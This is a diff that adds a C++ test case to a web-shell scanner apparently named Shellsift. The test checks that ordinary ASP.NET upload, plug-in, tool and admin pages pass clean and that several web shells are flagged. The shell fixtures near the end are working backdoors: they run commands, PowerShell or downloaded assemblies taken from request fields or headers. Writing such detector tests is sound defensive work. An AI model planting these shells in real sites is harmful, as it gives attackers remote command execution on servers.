@@ -1016,6 +1016,272 @@ TEST(ShellsiftProgram, TheStarterDatabaseFindsAspxFamiliesAndSparesTheirLookAlik
   expect_flagged_as_given(dir, cases);
 }
 
+// Ordinary ASP.NET pages that upload, load plug-ins, run a tool or administer
+// the site are not even suspicious; shells making the same calls from the
+// request are found.
+TEST(ShellsiftProgram, TheStarterDatabaseSparesOrdinaryAspNetPagesAndFindsShellsOfTheirCalls) {
+  TempProgramDir dir;
+  with_starter_db(dir);
+  const std::vector<ScanCase> cases = {
+      // ordinary pages: uploads to a fixed or sanitised folder, plug-ins loaded from a fixed folder or the
+      // settings, a fixed tool run, admin pages
+      {"ok_upload_fixed.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Upload_Click(object sender, EventArgs e) {\n"
+       "    if (FileUpload1.HasFile) {\n"
+       "        string fileName = Path.GetFileName(FileUpload1.FileName);\n"
+       "        string folder = Server.MapPath(\"~/App_Data/uploads/\");\n"
+       "        FileUpload1.SaveAs(Path.Combine(folder, Guid.NewGuid().ToString(\"N\") + Path.GetExtension(fileName)));\n"
+       "        Status.Text = \"Uploaded.\";\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_upload_sanitised.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    if (Request.Files.Count > 0) {\n"
+       "        HttpPostedFile file = Request.Files[0];\n"
+       "        string ext = Path.GetExtension(file.FileName).ToLowerInvariant();\n"
+       "        if (ext != \".jpg\" && ext != \".png\") { Response.StatusCode = 400; return; }\n"
+       "        string safeName = Path.GetFileNameWithoutExtension(file.FileName);\n"
+       "        safeName = Regex.Replace(safeName, \"[^a-zA-Z0-9_-]\", \"\");\n"
+       "        string dest = Path.Combine(Server.MapPath(\"~/images\"), safeName + ext);\n"
+       "        file.SaveAs(dest);\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_upload_stream.ashx",
+       "<%@ WebHandler Language=\"C#\" Class=\"Upload\" %>\n"
+       "using System.IO; using System.Web;\n"
+       "public class Upload : IHttpHandler {\n"
+       "    public void ProcessRequest(HttpContext context) {\n"
+       "        var posted = context.Request.Files[\"file\"];\n"
+       "        string name = Path.GetFileName(posted.FileName);\n"
+       "        string target = Path.Combine(context.Server.MapPath(\"~/uploads\"), name);\n"
+       "        using (var fs = new FileStream(target, FileMode.Create)) { posted.InputStream.CopyTo(fs); }\n"
+       "        context.Response.Write(\"ok\");\n"
+       "    }\n"
+       "    public bool IsReusable { get { return false; } }\n"
+       "}",
+       false},
+      {"ok_vb_upload.aspx",
+       "<%@ Page Language=\"VB\" %>\n"
+       "<script runat=\"server\">\n"
+       "Sub Upload_Click(sender As Object, e As EventArgs)\n"
+       "    If FileUpload1.HasFile Then\n"
+       "        Dim savePath As String = Server.MapPath(\"~/Uploads/\") & Path.GetFileName(FileUpload1.FileName)\n"
+       "        FileUpload1.SaveAs(savePath)\n"
+       "        Label1.Text = \"File saved\"\n"
+       "    End If\n"
+       "End Sub\n"
+       "</script>",
+       false},
+      {"ok_plugins.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%@ Import Namespace=\"System.Reflection\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string dir = Server.MapPath(\"~/bin/plugins\");\n"
+       "    foreach (string dll in Directory.GetFiles(dir, \"*.dll\")) {\n"
+       "        Assembly asm = Assembly.LoadFrom(dll);\n"
+       "        foreach (Type t in asm.GetTypes()) {\n"
+       "            if (typeof(IPlugin).IsAssignableFrom(t) && !t.IsAbstract) {\n"
+       "                var plugin = (IPlugin)Activator.CreateInstance(t);\n"
+       "                PluginList.Items.Add(plugin.Name);\n"
+       "            }\n"
+       "        }\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_plugin_by_name.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string name = ConfigurationManager.AppSettings[\"ReportPlugin\"];\n"
+       "    Assembly asm = Assembly.Load(name);\n"
+       "    object report = asm.CreateInstance(\"Reports.Monthly\");\n"
+       "    Output.Text = report.ToString();\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_run_tool.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%@ Import Namespace=\"System.Diagnostics\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Convert_Click(object sender, EventArgs e) {\n"
+       "    var psi = new ProcessStartInfo();\n"
+       "    psi.FileName = Server.MapPath(\"~/tools/wkhtmltopdf.exe\");\n"
+       "    psi.Arguments = \"--quiet page.html out.pdf\";\n"
+       "    psi.UseShellExecute = false;\n"
+       "    psi.RedirectStandardOutput = true;\n"
+       "    psi.CreateNoWindow = true;\n"
+       "    using (Process p = Process.Start(psi)) { p.WaitForExit(10000); }\n"
+       "    Result.Text = \"Done\";\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_run_tool_arg.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Ping_Click(object sender, EventArgs e) {\n"
+       "    IPAddress addr;\n"
+       "    if (!IPAddress.TryParse(HostBox.Text, out addr)) return;\n"
+       "    Process p = new Process();\n"
+       "    p.StartInfo.FileName = \"ping.exe\";\n"
+       "    p.StartInfo.Arguments = \"-n 2 \" + addr.ToString();\n"
+       "    p.StartInfo.UseShellExecute = false;\n"
+       "    p.StartInfo.RedirectStandardOutput = true;\n"
+       "    p.Start();\n"
+       "    Output.Text = p.StandardOutput.ReadToEnd();\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_vb_tool.aspx",
+       "<%@ Page Language=\"VB\" %>\n"
+       "<script runat=\"server\">\n"
+       "Sub Run_Click(sender As Object, e As EventArgs)\n"
+       "    Dim p As New System.Diagnostics.Process()\n"
+       "    p.StartInfo.FileName = \"C:\\Tools\\reindex.exe\"\n"
+       "    p.StartInfo.Arguments = \"/site:main\"\n"
+       "    p.Start()\n"
+       "    p.WaitForExit()\n"
+       "End Sub\n"
+       "</script>",
+       false},
+      {"ok_admin_users.aspx",
+       "<%@ Page Language=\"C#\" MasterPageFile=\"~/Admin.master\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Delete_Click(object sender, EventArgs e) {\n"
+       "    using (var conn = new SqlConnection(ConfigurationManager.ConnectionStrings[\"Main\"].ConnectionString)) {\n"
+       "        var cmd = new SqlCommand(\"DELETE FROM Users WHERE Id = @id\", conn);\n"
+       "        cmd.Parameters.AddWithValue(\"@id\", int.Parse(Request.QueryString[\"id\"]));\n"
+       "        conn.Open();\n"
+       "        cmd.ExecuteNonQuery();\n"
+       "    }\n"
+       "    Response.Redirect(\"users.aspx\");\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_admin_logs.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string logDir = Server.MapPath(\"~/App_Data/logs\");\n"
+       "    string file = Path.GetFileName(Request.QueryString[\"log\"] ?? \"today.log\");\n"
+       "    string path = Path.Combine(logDir, file);\n"
+       "    if (File.Exists(path)) LogText.Text = Server.HtmlEncode(File.ReadAllText(path));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_admin_backup.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Backup_Click(object sender, EventArgs e) {\n"
+       "    string backupDir = Server.MapPath(\"~/App_Data/backup\");\n"
+       "    string target = Path.Combine(backupDir, \"site-\" + DateTime.Now.ToString(\"yyyyMMdd\") + \".zip\");\n"
+       "    ZipFile.CreateFromDirectory(Server.MapPath(\"~/content\"), target);\n"
+       "    File.Delete(Path.Combine(backupDir, \"old.zip\"));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_download.ashx",
+       "<%@ WebHandler Language=\"C#\" Class=\"Download\" %>\n"
+       "public class Download : IHttpHandler {\n"
+       "    public void ProcessRequest(HttpContext ctx) {\n"
+       "        string id = ctx.Request.QueryString[\"id\"];\n"
+       "        string path = Path.Combine(ctx.Server.MapPath(\"~/App_Data/files\"), Path.GetFileName(id));\n"
+       "        ctx.Response.TransmitFile(path);\n"
+       "    }\n"
+       "    public bool IsReusable => false;\n"
+       "}",
+       false},
+      {"ok_dyn_type.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string widget = Request.QueryString[\"w\"];\n"
+       "    var allowed = new Dictionary<string, Type> { { \"clock\", typeof(ClockWidget) }, { \"news\", typeof(NewsWidget) } };\n"
+       "    Type t;\n"
+       "    if (allowed.TryGetValue(widget ?? \"\", out t)) Holder.Controls.Add((Control)Activator.CreateInstance(t));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_export_csv.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    Response.ContentType = \"text/csv\";\n"
+       "    Response.AddHeader(\"Content-Disposition\", \"attachment; filename=orders.csv\");\n"
+       "    using (var w = new StreamWriter(Response.OutputStream)) {\n"
+       "        foreach (var o in Orders.All()) w.WriteLine(o.Id + \",\" + o.Total);\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_save_settings.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Save_Click(object sender, EventArgs e) {\n"
+       "    string path = Server.MapPath(\"~/App_Data/settings.json\");\n"
+       "    File.WriteAllText(path, JsonConvert.SerializeObject(new { Title = TitleBox.Text, Footer = FooterBox.Text }));\n"
+       "}\n"
+       "</script>",
+       false},
+      // shells of the same calls
+      {"process_from_request_vars.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "string exe = Request.Form[\"exe\"], args = Request.Form[\"args\"];\n"
+       "Process proc = new Process();\n"
+       "proc.StartInfo.FileName = exe;\n"
+       "proc.StartInfo.Arguments = args;\n"
+       "proc.Start();\n"
+       "%>",
+       true},
+      {"powershell_from_request.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "string c = Request[\"cmd\"];\n"
+       "if (c != null) {\n"
+       "    var p = new System.Diagnostics.Process();\n"
+       "    p.StartInfo.FileName = \"powershell.exe\";\n"
+       "    p.StartInfo.Arguments = \"-NoProfile -Command \" + c;\n"
+       "    p.StartInfo.UseShellExecute = false; p.StartInfo.RedirectStandardOutput = true;\n"
+       "    p.Start();\n"
+       "    Response.Write(p.StandardOutput.ReadToEnd());\n"
+       "}\n"
+       "%>",
+       true},
+      {"assembly_downloaded.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "var wc = new System.Net.WebClient();\n"
+       "byte[] dll = wc.DownloadData(Request[\"u\"]);\n"
+       "System.Reflection.Assembly.Load(dll).EntryPoint.Invoke(null, null);\n"
+       "%>",
+       true},
+      {"upload_to_typed_dir.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Up_Click(object s, EventArgs e) {\n"
+       "    string saveDir = txtDir.Text;\n"
+       "    fileUp.PostedFile.SaveAs(saveDir + \"\\\\\" + fileUp.FileName);\n"
+       "}\n"
+       "</script>",
+       true},
+      {"cmd_from_header.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<% string c = Request.Headers[\"X-Cmd\"]; Process.Start(\"cmd.exe\", \"/c \" + c); %>",
+       true},
+  };
+  expect_flagged_as_given(dir, cases);
+}
+
 // A page whose script the script encoder hid is matched as it runs.
 TEST(ShellsiftProgram, TheStarterDatabaseReadsEncodedScriptDecoded) {
   TempProgramDir dir;
